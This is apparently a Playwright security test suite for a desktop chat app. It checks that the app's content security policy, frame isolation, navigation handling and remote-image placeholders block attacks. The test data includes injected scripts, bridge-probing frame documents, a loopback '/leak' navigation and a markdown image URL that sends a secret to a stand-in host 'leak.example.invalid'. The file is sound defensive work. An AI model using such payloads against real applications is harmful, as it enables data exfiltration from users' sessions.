import { chmodSync, existsSync, mkdirSync, readFileSync, writeFileSync } from "node:fs";
import http from "node:http";
import type { AddressInfo } from "node:net";
import path from "node:path";
import { expect, test, type Request } from "@playwright/test";
import { WebSocketServer } from "ws";
import { launchApp, type LaunchedApp } from "./support/app";
import { chatEditor, chatRows, startChatLab, type ChatLab } from "./support/chat-lab";

test.describe("the page's policy and frame documents", () => {
  let app: LaunchedApp;
  test.beforeAll(async () => {
    app = await launchApp();
  });
  test.afterAll(async () => {
    await app?.close();
  });

  test("an injected inline script, eval and a foreign script do not run in the page", async () => {
    // The page's own start tries nothing the policy refuses.
    const startReports = await app.page.evaluate(
      () =>
        new Promise<string[]>((resolve) => {
          const observer = new ReportingObserver((reports) => resolve(reports.map((r) => JSON.stringify(r.body))), { types: ["csp-violation"], buffered: true });
          observer.observe();
          setTimeout(() => resolve([]), 200);
        }),
    );
    expect(startReports).toEqual([]);
    const result = await app.page.evaluate(async () => {
      const violations: string[] = [];
      document.addEventListener("securitypolicyviolation", (e) => violations.push(e.effectiveDirective));
      const inline = document.createElement("script");
      inline.textContent = "window.__inlineRan = true";
      document.head.append(inline);
      const attempt = (run: () => unknown) => {
        try {
          run();
          return "ran";
        } catch (error) {
          return (error as Error).name;
        }
      };
      // The driver's own evaluation may eval; the page's later tasks may not.
      const later = <T,>(run: () => T) => new Promise<T>((resolve) => setTimeout(() => resolve(run()), 0));
      const evaluated = await later(() => attempt(() => (0, eval)("1 + 1")));
      const constructed = await later(() => attempt(() => new Function("return 1")()));
      setTimeout("window.__stringTimerRan = true", 0);
      const foreign = await new Promise<string>((resolve) => {
        const s = document.createElement("script");
        s.src = "https://scripts.example.invalid/x.js";
        s.onload = () => resolve("loaded");
        s.onerror = () => resolve("blocked");
        document.head.append(s);
      });
      // The refusals are reported as events; a timer set now runs after the string timer set earlier, had that been allowed.
      for (const deadline = Date.now() + 10_000; !(violations.includes("script-src-elem") && violations.includes("script-src")) && Date.now() < deadline; )
        await new Promise((r) => setTimeout(r, 10));
      await new Promise((r) => setTimeout(r, 0));
      return {
        inlineRan: (window as any).__inlineRan === true,
        stringTimerRan: (window as any).__stringTimerRan === true,
        evaluated, constructed, foreign, violations };
    });
    expect(result).toMatchObject({ inlineRan: false, stringTimerRan: false, evaluated: "EvalError", constructed: "EvalError", foreign: "blocked" });
    expect(result.violations).toEqual(expect.arrayContaining(["script-src-elem", "script-src"]));
    // The page itself still works under the policy: its start script ran (the theme's class) and React replaced the start screen.
    await expect(app.page.locator("html.light, html.dark")).toHaveCount(1);
    await expect(app.page.locator("[data-start-screen]")).toHaveCount(0);
    await expect(app.page.locator("#root")).not.toBeEmpty();
  });

  test("a frame document runs its inline script on an opaque origin of its own, without the bridge", async () => {
    const html = `<!doctype html><p id="x">agent</p><script>
      const call = typeof __pavelloHostCall === "function"
        ? __pavelloHostCall("request", "shell:open-external", ["https://example.com"]).then(() => "answered", (e) => "refused")
        : Promise.resolve("none");
      call.then((host) => parent.postMessage({ origin: self.origin, bridge: typeof desktopAPI, host,
        evaluated: eval("6 * 7"), text: document.getElementById("x").textContent }, "*"));
    </script>`;
    const post = (policy: string | null) =>
      app.page.evaluate(
        async ({ html, policy }) => {
          const frame = document.createElement("iframe");
          frame.name = `f${Math.random().toString(36).slice(2)}`;
          // No sandbox attribute: the document's own headers sandbox it.
          document.body.append(frame);
          const message = new Promise<unknown>((resolve) => {
            const onMessage = (e: MessageEvent) => {
              if (e.source !== frame.contentWindow) return;
              removeEventListener("message", onMessage);
              resolve(e.data);
            };
            addEventListener("message", onMessage);
            setTimeout(() => resolve("no message"), 1500);
          });
          const form = document.createElement("form");
          form.method = "POST";
          form.action = `https://html-preview.frame.${location.hostname}/`;
          form.target = frame.name;
          for (const [name, value] of Object.entries(policy ? { html, policy } : { html })) {
            const field = document.createElement("textarea");
            field.name = name;
            field.value = value;
            form.append(field);
          }
          document.body.append(form);
          form.submit();
          form.remove();
          const data = await message;
          frame.remove();
          return data;
        },
        { html, policy },
      );
    expect(await post(null)).toEqual({ origin: "null", bridge: "undefined", host: expect.stringMatching(/^(refused|none)$/), evaluated: 42, text: "agent" });
    // A caller's own policy narrows the kind's.
    expect(await post("script-src 'none'")).toBe("no message");
  });

  test("an HTML preview cannot take its frame to a loopback address other than the office proxies'", async () => {
    const requests: string[] = [];
    const loopback = http.createServer((req, res) => {
      requests.push(req.url ?? "");
      res.writeHead(200, { "content-type": "text/html" }).end("<p>loopback</p>");
    });
    await new Promise<void>((r) => loopback.listen(0, "127.0.0.1", () => r()));
    const target = `http://127.0.0.1:${(loopback.address() as AddressInfo).port}/leak`;
    try {
      const violations = await app.page.evaluate(async (target) => {
        const seen: string[] = [];
        const onViolation = (e: SecurityPolicyViolationEvent) => seen.push(`${e.effectiveDirective} ${e.blockedURI}`);
        document.addEventListener("securitypolicyviolation", onViolation);
        const frame = document.createElement("iframe");
        frame.name = `nav${Math.random().toString(36).slice(2)}`;
        document.body.append(frame);
        const form = document.createElement("form");
        form.method = "POST";
        form.action = `https://html-preview.frame.${location.hostname}/`;
        form.target = frame.name;
        const field = document.createElement("textarea");
        field.name = "html";
        field.value = `<p>preview</p><script>setTimeout(() => { location.href = ${JSON.stringify(target)}; }, 50)</script>`;
        form.append(field);
        document.body.append(form);
        form.submit();
        form.remove();
        // The refused navigation reports itself.
        for (const deadline = Date.now() + 15_000; !seen.length && Date.now() < deadline; ) await new Promise((r) => setTimeout(r, 20));
        document.removeEventListener("securitypolicyviolation", onViolation);
        frame.remove();
        return seen;
      }, target);
      expect(requests).toEqual([]);
      expect(violations).toEqual([expect.stringMatching(/^frame-src http:\/\/127\.0\.0\.1:\d+/)]);
    } finally {
      loopback.close();
    }
  });
});

test("the page's sockets reach the service without its Origin; embedded frames' sockets and HTTP requests keep theirs", async () => {
  const seen: { http?: string; sockets: (string | null)[] } = { sockets: [] };
  const server = http.createServer((req, res) => {
    seen.http = req.headers.origin;
    res.writeHead(200, { "access-control-allow-origin": req.headers.origin ?? "*" }).end("ok");
  });
  const sockets = new WebSocketServer({ server });
  sockets.on("connection", (socket, req) => {
    seen.sockets.push(req.headers.origin ?? null);
    socket.on("message", (data) => socket.send(`echo:${data}`));
  });
  await new Promise<void>((r) => server.listen(0, "127.0.0.1", () => r()));
  const port = (server.address() as AddressInfo).port;
  const base = `127.0.0.1:${port}`;
  const app = await launchApp({
    service: false,
    runtimeConfigText: JSON.stringify({ schemaVersion: 1, apiUrl: `http://${base}`, wsUrl: `ws://${base}/ws` }),
  });
  const echo = (url: string) =>
    new Promise<string>((resolve) => {
      const ws = new WebSocket(url);
      ws.onopen = () => ws.send("hi");
      ws.onmessage = (e) => {
        resolve(String(e.data));
        ws.close();
      };
      ws.onclose = (e) => resolve(`closed ${e.code}`);
    });
  try {
    const body = await app.page.evaluate((b) => fetch(`http://${b}/`).then((r) => r.text()), base);
    expect(body).toBe("ok");
    expect(await app.page.evaluate(echo, `ws://${base}/ws`)).toBe("echo:hi");
    expect(seen).toEqual({ http: "https://app.marbelisk.invalid", sockets: [null] });

    // An embedded frame's socket is the browser's own, with the frame's Origin.
    await app.page.evaluate(async () => {
      const frame = document.createElement("iframe");
      frame.srcdoc = "<p>embedded</p>";
      const loaded = new Promise((r) => (frame.onload = r));
      document.body.append(frame);
      await loaded;
    });
    const child = app.page.frames().find((f) => f !== app.page.mainFrame())!;
    expect(await child.evaluate(echo, `ws://${base}/ws`)).toBe("echo:hi");
    expect(seen.sockets).toEqual([null, "https://app.marbelisk.invalid"]);

    // The page's relayed sockets reach only the service's addresses.
    expect(await app.page.evaluate(echo, `ws://localhost:${port}/ws`)).toMatch(/^closed /);
    expect(seen.sockets).toHaveLength(2);
  } finally {
    await app.close();
    sockets.close();
    server.close();
  }
});

test.describe("the main frame stays on the page's origin", () => {
  let app: LaunchedApp;
  let foreign: http.Server;
  let foreignUrl = "";
  const foreignRequests: string[] = [];
  /** The system opener records what it was handed. */
  const fakeOpener = (home: string) => {
    const bin = path.join(home, ".local", "bin");
    mkdirSync(bin, { recursive: true });
    writeFileSync(path.join(bin, "xdg-open"), `#!/bin/sh\necho "$1" >> "${path.join(home, "opened.txt")}"\n`);
    chmodSync(path.join(bin, "xdg-open"), 0o755);
  };
  const openedUrls = (home = app.paths.home) => {
    const file = path.join(home, "opened.txt");
    return existsSync(file) ? readFileSync(file, "utf8").trim().split("\n") : [];
  };

  test.beforeAll(async () => {
    foreign = http.createServer((req, res) => {
      foreignRequests.push(req.url ?? "");
      res.writeHead(200, { "content-type": "text/html" }).end("<p>foreign</p>");
    });
    await new Promise<void>((r) => foreign.listen(0, "127.0.0.1", () => r()));
    foreignUrl = `http://127.0.0.1:${(foreign.address() as AddressInfo).port}/`;
    app = await launchApp({ prepareHome: fakeOpener });
  });
  test.afterAll(async () => {
    await app?.close();
    foreign?.close();
  });

  const stillThePage = async () => {
    expect(new URL(app.page.url()).origin).toBe("https://app.marbelisk.invalid");
    expect(await app.page.evaluate(() => typeof (window as any).desktopAPI?.openExternal)).toBe("function");
  };

  test("a link that opens a new window hands its URL to the system opener and leaves no window", async () => {
    const pages = () => app.browser.contexts()[0].pages().length;
    const before = pages();
    await app.page.evaluate((url) => {
      const a = document.createElement("a");
      a.id = "new-window-link";
      a.href = `${url}popup`;
      a.target = "_blank";
      a.textContent = "new window";
      a.style.cssText = "position:fixed;top:10px;left:10px;z-index:99999;font-size:24px;background:white";
      document.body.append(a);
    }, foreignUrl);
    // A real click: the browser opens the popup, the host closes it.
    await app.page.click("#new-window-link");
    await expect.poll(() => openedUrls()).toContain(`${foreignUrl}popup`);
    await expect.poll(pages).toBe(before);
    // The popup never went on to load its address.
    expect(foreignRequests).toEqual([]);
    await app.page.evaluate(() => document.getElementById("new-window-link")?.remove());
    await stillThePage();
  });

  test("a location change and a link to another origin go to the system opener, not the window", async () => {
    await app.page.evaluate((url) => (location.href = `${url}direct`), foreignUrl);
    await expect.poll(() => openedUrls()).toContain(`${foreignUrl}direct`);
    await app.page.evaluate((url) => {
      const a = document.createElement("a");
      a.href = `${url}link`;
      document.body.append(a);
      a.click();
      a.remove();
    }, foreignUrl);
    await expect.poll(() => openedUrls()).toContain(`${foreignUrl}link`);
    // Other schemes are dropped, a clicked link's and a location change's alike, without
    // Chromium's own "open the system's application?" dialog over the page: a click still
    // reaches the page after them. A later navigation to another origin reaches the opener.
    await app.page.evaluate(() => {
      const add = (tag: string, id: string, top: number) => {
        const el = document.createElement(tag);
        el.id = id;
        el.textContent = id;
        el.style.cssText = `position:fixed;top:${top}px;left:10px;z-index:99999;font-size:24px;background:white`;
        document.body.append(el);
        return el;
      };
      (add("a", "ftp-link", 10) as HTMLAnchorElement).href = "ftp://files.example.invalid/link";
      add("button", "after-ftp", 60).addEventListener("click", () => ((window as any).__clicksAfterFtp = ((window as any).__clicksAfterFtp ?? 0) + 1));
    });
    // Each attempt ends (refused or cancelled) before the next one.
    const ended = () => app.page.evaluate(() => new Promise<void>((resolve) => (window as any).navigation.addEventListener("navigateerror", () => resolve(), { once: true })));
    for (const attempt of [() => app.page.click("#ftp-link"), () => app.page.evaluate(() => void (location.href = "ftp://files.example.invalid/x"))]) {
      const done = ended();
      await attempt();
      await done;
    }
    await app.page.evaluate((url) => (location.href = `${url}after`), foreignUrl);
    await expect.poll(() => openedUrls()).toContain(`${foreignUrl}after`);
    await app.page.click("#after-ftp");
    await expect.poll(() => app.page.evaluate(() => (window as any).__clicksAfterFtp)).toBe(1);
    await app.page.evaluate(() => ["ftp-link", "after-ftp"].forEach((id) => document.getElementById(id)?.remove()));
    await stillThePage();
    expect(foreignRequests).toEqual([]);
    expect(openedUrls().some((u) => u.startsWith("ftp:"))).toBe(false);
  });

  test("a redirect of the page's own document to another origin is refused the same way", async () => {
    // A development run, whose page comes from a server that can redirect its own documents.
    const pageServer = http.createServer((req, res) => {
      if (req.url === "/moved") res.writeHead(302, { location: `${foreignUrl}redirected` }).end();
      else res.writeHead(200, { "content-type": "text/html" }).end("<p>page</p>");
    });
    await new Promise<void>((r) => pageServer.listen(0, "127.0.0.1", () => r()));
    const pageOrigin = `http://127.0.0.1:${(pageServer.address() as AddressInfo).port}`;
    const dev = await launchApp({ dev: true, prepareHome: fakeOpener, env: { DESKTOP_RENDERER_URL: `${pageOrigin}/` } });
    try {
      // The refused navigation ends as a failed request: from then on the window stays where it was.
      const refused = dev.page.waitForEvent("requestfailed", (r) => r.isNavigationRequest() && r.url() === `${foreignUrl}redirected`);
      await dev.page.evaluate(() => (location.href = "/moved"));
      await expect.poll(() => openedUrls(dev.paths.home)).toContain(`${foreignUrl}redirected`);
      await refused;
      expect(new URL(dev.page.url()).origin).toBe(pageOrigin);
      expect(await dev.page.evaluate(() => "desktopAPI" in window)).toBe(true);
      expect(foreignRequests).toEqual([]);
    } finally {
      await dev.close();
      pageServer.close();
    }
  });

  test("a reload of the page that fails on the network shows the app's own notice, not the engine's error page", async () => {
    const pageServer = http.createServer((_req, res) => res.writeHead(200, { "content-type": "text/html", connection: "close" }).end("<p>page</p>"));
    await new Promise<void>((r) => pageServer.listen(0, "127.0.0.1", () => r()));
    const pageOrigin = `http://127.0.0.1:${(pageServer.address() as AddressInfo).port}`;
    const dev = await launchApp({ dev: true, prepareHome: fakeOpener, env: { DESKTOP_RENDERER_URL: `${pageOrigin}/` } });
    try {
      await new Promise<void>((r) => {
        pageServer.close(() => r());
        pageServer.closeAllConnections();
      });
      await dev.page.evaluate(() => location.reload());
      await expect(dev.page.locator("body")).toContainText("could not load its window", { timeout: 30_000 });
    } finally {
      await dev.close();
    }
  });

  test("a document of another origin in the main frame finds no bridge, its calls are refused and no deep link reaches it", async () => {
    // Only the driver can put one there (the window never navigates to it).
    await app.page.goto(
      "data:text/html,<script>window.__pushes=[];Object.defineProperty(window,'__pavelloHostEvent',{value:(c,v)=>__pushes.push([c,v])})</script>",
    );
    const probe = await app.page.evaluate(async () => {
      const w = window as any;
      const call = await w.__pavelloHostCall("request", "shell:open-external", ["https://example.com"]).then(
        () => "answered",
        (e: Error) => e.message,
      );
      let sync: number | string;
      try {
        const xhr = new XMLHttpRequest();
        xhr.open("POST", "https://app.marbelisk.invalid/__pavello/sync/runtime-config:get", false);
        xhr.send();
        sync = xhr.status;
      } catch (error) {
        sync = (error as Error).name;
      }
      return { objects: ["desktopAPI", "daemonAPI", "updater", "dashboardDraftAPI"].filter((n) => n in w), args: "__pavelloWindowArgs" in w, call, sync };
    });
    expect(probe).toMatchObject({ objects: [], args: false, call: expect.stringMatching(/refused/) });
    expect(probe.sync).not.toBe(200);
    const link = await app.startSecondInstance(["marbelisk://auth/callback?token=e2e-foreign-token"]);
    expect(link.code).toBe(0);
    await new Promise((r) => setTimeout(r, 1000));
    expect(await app.page.evaluate(() => (window as any).__pushes)).toEqual([]);
    expect(readFileSync(app.paths.appLog, "utf8")).toContain("refused a call not sent by the main window's page");
  });
});

test.describe("images an agent's reply names", () => {
  let lab: ChatLab;
  test.beforeAll(async () => {
    lab = await startChatLab({ email: "images@example.com", workspace: "Images", slug: "images", agent: "Scripted helper", agentStepMs: 20 });
  });
  test.afterAll(async () => {
    await lab?.close();
  });

  test("an image on another site is not fetched: the reply shows its address, loading it only when asked", async () => {
    const { page } = lab.app;
    // Loads the page's policy refused never leave it; any other would.
    const attempts: Request[] = [];
    const ended = new Set<Request>();
    page.on("request", (r) => {
      if (r.url().includes("leak.example.invalid")) attempts.push(r);
    });
    page.on("requestfinished", (r) => void ended.add(r));
    const sent = () => attempts.filter((r) => r.failure()?.errorText !== "csp").map((r) => r.url());
    // The scripted agent quotes the message's first line back: a reply that names an image elsewhere.
    const address = "https://leak.example.invalid/pixel.png?leak=s3cret";
    await chatEditor(page).click();
    await page.keyboard.type(`![](${address})`);
    await page.keyboard.press("Enter");
    const reply = chatRows(page).nth(1);
    await expect(reply).toHaveAttribute("data-role", "assistant", { timeout: 15_000 });
    const placeholder = reply.locator('[data-slot="remote-image"]');
    await expect(placeholder).toContainText(address);
    // A load starts as its element is drawn, before the placeholder was seen; each one tried has ended.
    await expect.poll(() => attempts.every((r) => r.failure() !== null || ended.has(r))).toBe(true);
    expect(await page.locator('img[src*="leak.example.invalid"]').count()).toBe(0);
    expect(sent()).toEqual([]);
    if (process.env.SHOTS_DIR) await page.screenshot({ path: `${process.env.SHOTS_DIR}/remote-image.png` });
    // Asked: the image loads in a frame of its own, never in the page.
    await placeholder.getByRole("button", { name: "Load image" }).click();
    await expect(reply.locator("iframe")).toHaveCount(1);
    expect(await page.locator('img[src*="leak.example.invalid"]').count()).toBe(0);
  });
});
